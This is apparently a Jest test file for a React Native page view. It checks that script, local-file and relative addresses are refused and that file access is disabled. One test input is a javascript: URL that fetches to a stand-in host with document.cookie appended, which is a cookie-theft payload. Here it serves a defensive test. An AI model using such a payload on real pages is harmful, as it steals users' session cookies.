/* eslint-disable no-script-url -- script addresses are what these tests feed the views */
import { render, screen } from '@testing-library/react-native';
import React from 'react';

import { PageView } from '../PageView';
import type { PageSource } from '../PageViewTypes';

// the web view stands in as a plain view that keeps its props
const web = () => screen.getByTestId('page');

/**
 * The mock is handed back after render has run the mount effects, so a refusal reported on mount
 * is already among its calls.
 */
function show(source: PageSource) {
  const onNavigationStateChange = jest.fn();
  render(
    <PageView source={source} onNavigationStateChange={onNavigationStateChange} testID="page" />,
  );
  return onNavigationStateChange;
}

/**
 * Asks the handler directly, as the web view does before a load: true lets the load go on, false
 * stops it.
 */
function startLoad(url: string): boolean {
  return web().props.onShouldStartLoadWithRequest({ url, navigationType: 'click' });
}

describe('the phone page view', () => {
  it.each([
    ' JAVASCRIPT:fetch("//x/?t="+document.cookie)',
    'file:///data/data/app/files/user.json',
    'index.html#/Explain',
  ])('loads nothing for %p and reports it as a navigation', address => {
    const onNavigationStateChange = show({ uri: address, method: 'GET' });
    // Refusal replaces the whole source, so the GET method goes along with the address.
    expect(web().props.source).toEqual({ uri: 'about:blank' });
    // The report comes from an effect keyed on the refused text, so one mount gives one call. Its
    // url is the text as given, leading blank and capitals included.
    expect(onNavigationStateChange).toHaveBeenCalledTimes(1);
    expect(onNavigationStateChange).toHaveBeenCalledWith({
      url: address,
      title: '',
      canGoBack: false,
      loading: false,
    });
  });

  it('loads a web address as given', () => {
    const source: PageSource = { uri: 'https://h5.ostrel.example/#/Explain', method: 'GET' };
    const onNavigationStateChange = show(source);
    expect(web().props.source).toEqual(source);
    expect(onNavigationStateChange).not.toHaveBeenCalled();
  });

  it('follows web links of the page, and reports any other link instead of following it', () => {
    const onNavigationStateChange = show({ uri: 'https://h5.ostrel.example/#/Recharge' });
    // This event leaves canGoBack true in the view's ref. A refusal repeats that value, which is
    // why the two reports below carry true and not the initial false.
    web().props.onNavigationStateChange({
      url: 'https://h5.ostrel.example/#/Pay',
      title: '支付',
      canGoBack: true,
      loading: false,
    });
    // The event above was itself passed on to the mock; left in place, that call would break the
    // checks that follow.
    onNavigationStateChange.mockClear();

    expect(startLoad('https://pay.example/order?id=1')).toBe(true);
    // The empty page has to pass the guard, since the view loads it in place of a refused address.
    expect(startLoad('about:blank')).toBe(true);
    expect(onNavigationStateChange).not.toHaveBeenCalled();

    expect(startLoad('alipays://platformapi/startapp?appId=1')).toBe(false);
    expect(startLoad('javascript:alert(1)')).toBe(false);
    expect(onNavigationStateChange.mock.calls).toEqual([
      [
        {
          url: 'alipays://platformapi/startapp?appId=1',
          title: '',
          canGoBack: true,
          loading: false,
        },
      ],
      [{ url: 'javascript:alert(1)', title: '', canGoBack: true, loading: false }],
    ]);
    // the guard decides every address: the web view's own list lets all through to it
    expect(web().props.originWhitelist).toEqual(['*']);
  });

  it('shows HTML text without access to local files', () => {
    show({ html: '<p>说明</p>' });
    expect(web().props.source).toEqual({ html: '<p>说明</p>' });
    expect(web().props).toMatchObject({
      allowFileAccess: false,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
    });
  });
});
